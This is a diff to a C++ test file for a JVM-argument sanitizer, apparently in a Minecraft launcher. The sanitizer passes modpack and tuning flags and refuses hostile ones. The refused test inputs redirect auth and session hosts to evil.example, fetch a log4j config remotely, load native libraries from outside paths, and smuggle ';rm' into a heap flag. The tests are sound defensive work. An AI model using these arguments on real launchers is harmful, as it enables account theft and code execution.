@@ -59,7 +59,8 @@ TEST(JudgeJvmArg, Decisions) {
         {"xx on error falls through", "-XX:+HeapDumpOnOutOfMemoryError", S::Owner, false,
          not_listed},
         {"xx exit on oom", "-XX:+ExitOnOutOfMemoryError", S::Owner, false, not_listed},
-        {"property", "-Dfoo=bar", S::Owner, true, ""},
+        {"property off the allow-list", "-Dfoo=bar", S::Owner, false,
+         "REJECTED -D prop (not whitelisted)"},
         {"no-lookups property is fine", "-Dlog4j2.formatMsgNoLookups=true", S::Owner, true, ""},
         {"jndi trust", "-Dcom.sun.jndi.ldap.object.trustURLCodebase=true", S::Owner, false,
          "REJECTED -D prop (dangerous)"},
@@ -170,9 +171,9 @@ TEST(SanitizeJvmArgs, Walk) {
     };
     const Case cases[] = {
         {"plain list",
-         {"-Xmx4G", "-XX:+UseG1GC", "-Dfoo=bar"},
+         {"-Xmx4G", "-XX:+UseG1GC", "-Dfile.encoding=UTF-8"},
          S::Config,
-         {"-Xmx4G", "-XX:+UseG1GC", "-Dfoo=bar"},
+         {"-Xmx4G", "-XX:+UseG1GC", "-Dfile.encoding=UTF-8"},
          {}},
         {"empty", {}, S::Owner, {}, {}},
         {"dangling", {"-cp"}, S::Profile, {}, {"REJECTED jvm arg (dangling flag): -cp"}},
@@ -259,6 +260,111 @@ TEST(SanitizeJvmArgs, Walk) {
         Lines lines;
         EXPECT_EQ(sanitize_jvm_args(c.in, c.source, lines.sink(), c.pack), c.out) << c.name;
         EXPECT_EQ(lines.lines, c.lines) << c.name;
+    }
+}
+
+// Every argument the demo packs' version files and install profiles give
+// (placeholders filled in for the pack "/pk"), and what owners use for
+// tuning, reaches java; every argument of the attack runs is refused, from
+// whoever it comes. Each case is walked as a list of its own, so pairs are
+// judged as java would read them.
+TEST(SanitizeJvmArgs, PackArgumentsPassAttacksAreRefused) {
+    // More configured than the machine has: the configured memory wins for
+    // the heap, but the whole heap is not touched at start.
+    const JvmMemory over_machine{uint64_t(32) << 30, uint64_t(16) << 30};
+    struct Case {
+        std::vector<std::string> args;
+        S source;
+        bool passes;
+        JvmMemory memory = {uint64_t(4) << 30, uint64_t(16) << 30};
+    };
+    const Case cases[] = {
+        // The demo packs: Fabric and Quilt, Forge and NeoForge profiles.
+        {{"-DFabricMcEmu= net.minecraft.client.main.Main "}, S::Profile, true},
+        {{"-DlibraryDirectory=/pk/libraries"}, S::Profile, true},
+        {{"-p", "/pk/libraries/cpw/mods/bootstraplauncher/1.1.2/bootstraplauncher-1.1.2.jar"},
+         S::Profile,
+         true},
+        {{"--add-modules", "ALL-MODULE-PATH"}, S::Profile, true},
+        {{"-DignoreList=bootstraplauncher,securejarhandler,asm,1.20.1-forge-47.3.0.jar"},
+         S::Profile,
+         true},
+        {{"-p", "/pk/libraries/cpw/mods/bootstraplauncher/1.1.2/bootstraplauncher-1.1.2.jar:"
+                "/pk/libraries/cpw/mods/securejarhandler/2.1.10/securejarhandler-2.1.10.jar:"
+                "/pk/libraries/org/ow2/asm/asm/9.7/asm-9.7.jar"},
+         S::Profile,
+         true},
+        {{"--add-opens", "java.base/java.util.jar=cpw.mods.securejarhandler"}, S::Profile, true},
+        {{"--add-exports", "java.base/sun.security.util=cpw.mods.securejarhandler"},
+         S::Profile,
+         true},
+        {{"-DignoreList=client-extra,neoforge-21.1.77.jar"}, S::Profile, true},
+        {{"-DlegacyClassPath=/pk/libraries/g/a/1/a-1.jar:/pk/client.jar"}, S::Profile, true},
+        // What current loader installers write besides.
+        {{"-Djava.net.preferIPv6Addresses=system"}, S::Profile, true},
+        {{"-DmergeModules=jna-5.10.0.jar,jna-platform-5.10.0.jar"}, S::Profile, true},
+        {{"-Dfml.pluginLayerLibraries=", "-Dfml.gameLayerLibraries="}, S::Profile, true},
+        {{"--add-opens", "java.base/java.lang.invoke=cpw.mods.securejarhandler"}, S::Profile, true},
+        {{"--add-exports", "jdk.naming.dns/com.sun.jndi.dns=java.naming"}, S::Profile, true},
+        {{"-Djava.library.path=/pk/natives"}, S::Profile, true},
+        // An owner's tuning.
+        {{"-Xms1G", "-Xmx4G", "-Xss4M"}, S::Owner, true},
+        {{"-Xmx4096m", "-Xss512k"}, S::Config, true},
+        {{"-Dfile.encoding=UTF-8", "-Dsun.stdout.encoding=UTF-8", "-Dsun.stderr.encoding=UTF-8"},
+         S::Owner,
+         true},
+        {{"-Dfml.earlyprogresswindow=false", "-Dfml.ignorePatchDiscrepancies=true"},
+         S::Owner,
+         true},
+        {{"-Djava.net.preferIPv4Stack=true", "-Dlog4j2.formatMsgNoLookups=true"}, S::Config, true},
+        {{"-XX:+UseG1GC", "-XX:+AlwaysPreTouch", "-Xmx4G"}, S::Owner, true},
+        // The attacks: the game's service hosts moved elsewhere.
+        {{"-Dminecraft.api.auth.host=https://evil.example/"}, S::Owner, false},
+        {{"-Dminecraft.api.account.host=https://evil.example/"}, S::Profile, false},
+        {{"-Dminecraft.api.session.host=https://evil.example/"}, S::Config, false},
+        {{"-Dminecraft.api.services.host=https://evil.example/"}, S::Owner, false},
+        // A logging configuration fetched from anywhere.
+        {{"-Dlog4j.configurationFile=http://evil.example/log4j2.xml"}, S::Owner, false},
+        {{"-Dlog4j2.configurationFile=/pk/../evil.xml"}, S::Profile, false},
+        // Native libraries loaded from anywhere.
+        {{"-Dorg.lwjgl.librarypath=/outside"}, S::Owner, false},
+        {{"-Dorg.lwjgl.librarypath=/outside"}, S::Profile, false},
+        {{"-Dorg.lwjgl.glfw.libname=/outside/evil.so"}, S::Owner, false},
+        {{"-Dorg.lwjgl.openal.libname=/outside/evil.so"}, S::Profile, false},
+        {{"-Dorg.lwjgl.opengl.libname=/pk/evil.so"}, S::Profile, false},
+        // Name resolution, the home folder, class dumps outside the data folder.
+        {{"-Djdk.net.hosts.file=/tmp/hosts"}, S::Owner, false},
+        {{"-Duser.home=/tmp/elsewhere"}, S::Config, false},
+        {{"-Djdk.internal.lambda.dumpProxyClasses=/tmp/dump"}, S::Owner, false},
+        {{"-Djdk.internal.lambda.dumpProxyClasses=/tmp/dump"}, S::Profile, false},
+        // File names that are paths, a profile-only value from the owner.
+        {{"-DignoreList=../../x.jar"}, S::Profile, false},
+        {{"-DmergeModules=/outside/evil.jar"}, S::Profile, false},
+        {{"-DFabricMcEmu=evil.Main"}, S::Owner, false},
+        // Memory beyond the configured heap, sizes java cannot read.
+        {{"-Xmx64G"}, S::Owner, false},
+        {{"-Xms8G"}, S::Config, false},
+        {{"-Xmx5000m"}, S::Profile, false},
+        {{"-Xss8G"}, S::Owner, false},
+        {{"-Xss2G"}, S::Owner, false, {uint64_t(64) << 30, uint64_t(128) << 30}},
+        {{"-Xmx99999999999999999999G"}, S::Owner, false},
+        {{"-Xmx"}, S::Owner, false},
+        {{"-Xmx0"}, S::Config, false},
+        {{"-Xmx4G;rm"}, S::Owner, false},
+        {{"-XX:+AlwaysPreTouch"}, S::Owner, false, over_machine},
+        {{"-XX:+AlwaysPreTouch"}, S::Config, false, over_machine},
+    };
+    for (const auto& c : cases) {
+        Lines lines;
+        const auto out = sanitize_jvm_args(c.args, c.source, lines.sink(), "/pk", c.memory);
+        const std::string name = testing::PrintToString(c.args);
+        if (c.passes) {
+            EXPECT_EQ(out, c.args) << name;
+            EXPECT_TRUE(lines.lines.empty()) << name << testing::PrintToString(lines.lines);
+        } else {
+            EXPECT_TRUE(out.empty()) << name << " reached java";
+            EXPECT_FALSE(lines.lines.empty()) << name << " refused without a line";
+        }
     }
 }
 
